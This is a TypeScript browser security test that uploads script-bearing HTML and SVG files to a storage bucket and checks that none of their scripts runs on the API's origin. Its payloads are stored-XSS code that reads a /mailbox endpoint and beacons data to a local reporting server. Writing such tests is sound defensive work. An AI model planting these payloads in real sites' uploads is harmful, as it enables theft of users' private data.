import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { launchChromium } from "@zorvia/test-support";
import type { Browser } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { clientFor, type LocalCloud, type Member, startCloudWithAliceAndBob } from "./harness";

let cloud: LocalCloud;
let alice: Member;
let browser: Browser;
let beacon: Server;
let beaconUrl: string;
const hits: string[] = [];

// The page a hostile user stores: it reports any run, and tries to read the mailbox and rows.
const hostilePage = (report: string) => `<!doctype html><html><body><script>
  document.title = "ran";
  new Image().src = ${JSON.stringify(report)} + "?origin=" + encodeURIComponent(location.origin);
  fetch("/mailbox").then((r) => r.text()).then((t) => { new Image().src = ${JSON.stringify(report)} + "?mail=" + t.length; });
</script></body></html>`;

beforeAll(async () => {
  ({ cloud, alice } = await startCloudWithAliceAndBob());
  beacon = createServer((req, res) => {
    if (req.url?.startsWith("/report")) hits.push(req.url);
    if (req.url?.startsWith("/frame?")) {
      const target = new URL(req.url, "http://x").searchParams.get("src")!;
      res.setHeader("content-type", "text/html");
      res.end(`<iframe src="${target}"></iframe>`);
      return;
    }
    if (req.url === "/control") {
      res.setHeader("content-type", "text/html");
      res.end(hostilePage(`${beaconUrl}/report`));
      return;
    }
    res.end();
  });
  await new Promise<void>((resolve) => beacon.listen(0, "127.0.0.1", resolve));
  beaconUrl = `http://127.0.0.1:${(beacon.address() as AddressInfo).port}`;
  browser = await launchChromium();
});

afterAll(async () => {
  await browser?.close();
  beacon?.close();
  await cloud?.stop();
});

describe("an uploaded page opened in Chromium", () => {
  it("runs no script on the API's origin, opened directly or framed", async () => {
    const context = await browser.newContext({ acceptDownloads: false });
    const page = await context.newPage();
    // The page itself works where nothing protects it.
    await page.goto(`${beaconUrl}/control`);
    await expect.poll(() => hits.filter((h) => h.includes("origin=")).length).toBe(1);
    await expect.poll(() => hits.filter((h) => h.includes("mail=")).length).toBe(1);
    await page.close();
    hits.length = 0;

    const stored: [string, string, string][] = [
      ["page.html", "text/html", hostilePage(`${beaconUrl}/report`)],
      ["picture.png", "image/png", hostilePage(`${beaconUrl}/report`)],
      [
        "drawing.svg",
        "image/svg+xml",
        `<svg xmlns="http://www.w3.org/2000/svg"><script>new Image().src = "${beaconUrl}/report?svg"; document.title = "ran";</script></svg>`,
      ],
    ];
    for (const [name, contentType, body] of stored) {
      const path = `${alice.userId}/${name}`;
      const up = await alice.client.storage
        .from("avatars")
        .upload(path, Buffer.from(body), { contentType, upsert: true });
      expect(up.error).toBeNull();
      const url = clientFor(cloud).storage.from("avatars").getPublicUrl(path).data.publicUrl;
      const opened = await context.newPage();
      // A download is refused by navigation; either way nothing may run.
      await opened.goto(url).catch(() => undefined);
      const framed = await context.newPage();
      await framed.goto(`${beaconUrl}/frame?src=${encodeURIComponent(url)}`);
      await opened.waitForTimeout(300);
      expect(await opened.title().catch(() => ""), name).not.toBe("ran");
      await opened.close();
      await framed.close();
    }
    expect(hits).toEqual([]);
    await context.close();
  });
});
